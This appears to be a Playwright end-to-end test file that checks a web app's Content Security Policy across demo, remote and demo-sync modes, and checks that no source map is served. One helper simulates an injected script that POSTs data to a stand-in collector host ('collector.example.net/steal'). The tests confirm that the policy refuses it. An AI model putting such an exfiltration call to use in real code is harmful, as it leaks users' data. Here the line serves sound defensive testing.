// The page policy holds in the browser: a request to another origin is refused with a policy
// violation, while the app's own requests pass in demo mode, remote mode and with demo sync.
import { mkdtempSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { expect, test, type Page } from './fixtures';
import { enterRemoteHome, remoteTest, signIn, startDemo } from './app';
import { startDemoServer } from '../../scripts/demo-server/server';

const BLOCKED = /Content Security Policy|Failed to fetch/;

/** Counts policy violations from the page's first script on. */
async function watchViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const w = window as unknown as { __violations: string[] };
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => w.__violations.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
}

const violations = (page: Page): Promise<string[]> => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);

/** A script in the page tries to send data elsewhere. */
async function fetchElsewhere(page: Page): Promise<{ refused: boolean }> {
  return page.evaluate(async () => {
    try {
      await fetch('https://collector.example.net/steal', { method: 'POST', body: 'x' });
      return { refused: false };
    } catch {
      return { refused: true };
    }
  });
}

test('demo mode: the app works, a request to another origin is refused', async ({ page, problems }) => {
  problems.allow(BLOCKED);
  await watchViolations(page);
  const response = await page.goto('/');
  expect(response!.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
  await expect(page.locator('#vWelcome')).toBeVisible();
  await signIn(page, 'business');
  expect(await violations(page)).toEqual([]);

  expect(await fetchElsewhere(page)).toEqual({ refused: true });
  // Reported once for each form of the policy (the page's own and the server's header).
  await expect.poll(async () => (await violations(page)).length).toBeGreaterThan(0);
  expect(new Set(await violations(page))).toEqual(new Set(['connect-src https://collector.example.net/steal']));
  // Its own files still load.
  expect(await page.evaluate(async () => (await fetch('/secure-config.js')).ok)).toBe(true);
});

test('no source map is served with the page', async ({ page }) => {
  await page.goto('/');
  const script = await page.locator('script[type="module"]').getAttribute('src');
  const text = await page.evaluate(async (src) => (await fetch(src!)).text(), script);
  expect(text).not.toContain('sourceMappingURL');
  const map = await page.request.get(`${script}.map`);
  // The preview server answers an unknown path with the page itself, never with a map.
  expect((await map.text()).startsWith('{"version"')).toBe(false);
});

remoteTest('remote mode: signing in and the home screen make no violation; another origin is refused', async ({ page, backend, problems }) => {
  problems.allow(BLOCKED);
  await watchViolations(page);
  await enterRemoteHome(page, backend);
  expect(await violations(page)).toEqual([]);
  expect(await fetchElsewhere(page)).toEqual({ refused: true });
  await expect.poll(async () => (await violations(page)).length).toBeGreaterThan(0);
  expect(new Set(await violations(page))).toEqual(new Set(['connect-src https://collector.example.net/steal']));
});

test('demo sync: the phone reaches its demo server without a violation', async ({ page }) => {
  const server = await startDemoServer({ dataFile: join(mkdtempSync(join(tmpdir(), 'policy-e2e-')), 'db.json'), log: () => {} });
  try {
    await page.route('**/sync-key.js', (route) =>
      route.fulfill({
        contentType: 'application/javascript',
        body: `window.QUORRANT_DEMO_KEY = ${JSON.stringify(server.key)};\nwindow.QUORRANT_DEMO_SYNC_URL = ${JSON.stringify(server.url)};\n`,
      }),
    );
    await watchViolations(page);
    await startDemo(page);
    await expect(page.locator('#demoStrip')).toHaveText('Demo mode · shared demo data');
    await signIn(page, 'business');
    expect(await violations(page)).toEqual([]);
  } finally {
    await server.close();
  }
});
